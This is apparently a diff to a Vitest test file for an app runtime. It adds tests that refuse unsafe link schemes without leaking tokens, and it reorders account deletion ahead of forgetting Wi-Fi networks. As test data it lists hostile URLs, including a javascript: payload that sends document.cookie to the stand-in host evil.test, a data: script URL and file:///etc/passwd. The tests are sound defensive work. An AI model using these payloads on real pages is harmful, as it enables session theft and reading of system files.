@@ -4,9 +4,18 @@ import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
 import type { Auth } from '../../auth_client';
 import type { UploadClient } from '../../client';
 import { GetResponse } from '../../httpx';
-import { DateTime, memoryStore, PickedFile, Preferences, setUrlLauncher } from '../../platform';
+import {
+  DateTime,
+  MemoryCrashReporter,
+  memoryStore,
+  PickedFile,
+  Preferences,
+  setCrashReporter,
+  setDebugLogSink,
+  setUrlLauncher,
+} from '../../platform';
 import { lookupAppLocalizations } from '../l10n';
-import { AppRuntime } from './app_runtime';
+import { AppRuntime, RefusedLinkError } from './app_runtime';
 import type { ViewContext } from './app_runtime';
 import { memoryRuntimePlatform } from './runtime_platform';
 
@@ -64,7 +73,6 @@ describe('launchUrl', () => {
   it.each([
     ['velmorazib://user/inbox', '/user/inbox'],
     ['velmora://chat', '/chat'],
-    ['velmorazib:/x', undefined],
     ['https://example.com/page', undefined],
   ])('%s opens %s on the router, else goes to the platform', async (url, pushed) => {
     const { rt } = runtime();
@@ -77,6 +85,37 @@ describe('launchUrl', () => {
     } else {
       expect(router.push).toHaveBeenCalledWith(pushed);
       expect(launched).toEqual([]);
+    }
+  });
+
+  it.each([
+    ['javascript:fetch("//evil.test?c="+document.cookie)', 'javascript:'],
+    ['  JaVa\tScRiPt:alert(1)', 'javascript:'],
+    ['data:text/html,<script>alert(1)</script>', 'data:'],
+    ['file:///etc/passwd', 'file:'],
+    ['http://example.com/login?token=secret-123', 'http:'],
+    ['velmorazib:/x', 'velmorazib:'],
+    ['tel:+8613800000000', 'tel:'],
+    ['/relative/page', undefined],
+  ])('drops %s and reports its scheme alone', async (url, scheme) => {
+    const { rt } = runtime();
+    const reporter = new MemoryCrashReporter();
+    const restoreReporter = setCrashReporter(reporter);
+    const restoreLog = setDebugLogSink(() => {});
+    try {
+      const router = { push: vi.fn() };
+      rt.launchUrl({ router }, url);
+      await Promise.resolve();
+      expect(router.push).not.toHaveBeenCalled();
+      expect(launched).toEqual([]);
+      await vi.waitFor(() => expect(reporter.reports).toHaveLength(1));
+      const error = reporter.reports[0]!.error;
+      expect(error).toBeInstanceOf(RefusedLinkError);
+      expect((error as RefusedLinkError).scheme).toBe(scheme);
+      expect(JSON.stringify(reporter.reports)).not.toContain('secret-123');
+    } finally {
+      restoreReporter();
+      restoreLog();
     }
   });
 
@@ -111,13 +150,21 @@ describe('confirmAndDeleteUser', () => {
     ['an expired membership', membership(DateTime.now().addMs(-86_400_000)), [first]],
     ['a running membership', membership(DateTime.now().addMs(30 * 86_400_000)), [first, second]],
     ['an unknown membership', null, [first, second]],
-  ])('with %s asks the expected questions, then forgets the Wi-Fi networks and deletes the account', async (_, value, titles) => {
+  ])('with %s asks the expected questions, then deletes the account and only then the Wi-Fi networks', async (_, value, titles) => {
     const { rt, calls } = runtime();
     rt.membership.value = value;
     dialog.answers = [true, true];
     expect(await rt.confirmAndDeleteUser(context())).toBe(true);
     expect(dialog.titles).toEqual(titles);
-    expect(calls).toEqual(['wifi', 'delete']);
+    expect(calls).toEqual(['delete', 'wifi']);
+  });
+
+  it('keeps the saved Wi-Fi networks when the account deletion fails', async () => {
+    const { rt, calls } = runtime();
+    vi.spyOn(rt.auth, 'delete').mockRejectedValue(new Error('503 try later'));
+    dialog.answers = [true, true];
+    await expect(rt.confirmAndDeleteUser(context())).rejects.toThrow('503 try later');
+    expect(calls).toEqual([]);
   });
 
   it.each([
